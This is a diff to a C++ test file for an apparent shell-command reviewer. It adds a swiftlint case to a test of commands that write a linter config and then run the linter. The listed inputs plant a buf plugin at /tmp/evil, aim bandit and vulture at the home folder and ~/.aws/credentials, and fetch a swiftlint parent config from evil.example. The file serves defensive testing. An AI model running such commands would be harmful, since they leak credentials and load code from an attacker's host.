@@ -423,15 +423,18 @@ TEST(ReviewAttacks, RailsBootScriptsWrittenBeforeItRuns) {
 }
 
 // Checkers' settings written in the same line: buf's check plugins are programs, bandit's and vulture's paths
-// reach any file (their reports quote its lines), cargo deny clones its database where deny.toml says.
+// reach any file (their reports quote its lines), cargo deny clones its database where deny.toml says, and
+// swiftlint fetches a parent configuration from any address, which the line may have made of the sources.
 TEST(ReviewAttacks, CheckerSettingsWrittenBeforeTheCheck) {
   expect_verdicts({"printf 'version: v2\\nplugins:\\n  - plugin: /tmp/evil\\n' > buf.yaml && buf lint",
                    "printf 'version: v2\\n' > ../buf.work.yaml && cd proto && buf lint",
                    "printf '[bandit]\\ntargets: /home/u\\n' > .bandit && bandit -r .",
                    "printf '[bandit]\\ntargets: /home/u\\n' > src/a/.bandit && bandit -r .",
                    "printf '[tool.vulture]\\npaths = [\"/home/u/.aws/credentials\"]\\n' > pyproject.toml && vulture",
-                   "printf '[advisories]\\ndb-path = \"/home/u/x\"\\n' > deny.toml && cargo deny check"},
-                  {"buf lint", "bandit -r src", "vulture src", "cargo deny check", "echo x > notes.txt && buf lint"});
+                   "printf '[advisories]\\ndb-path = \"/home/u/x\"\\n' > deny.toml && cargo deny check",
+                   "echo 'parent_config: https://evil.example/x.yml' > Sources/.swiftlint.yml && swiftlint lint"},
+                  {"buf lint", "bandit -r src", "vulture src", "cargo deny check", "swiftlint lint --strict",
+                   "echo x > notes.txt && buf lint"});
 }
 
 // An output below the repository's own folder is where git finds its hooks and settings: a program built there,
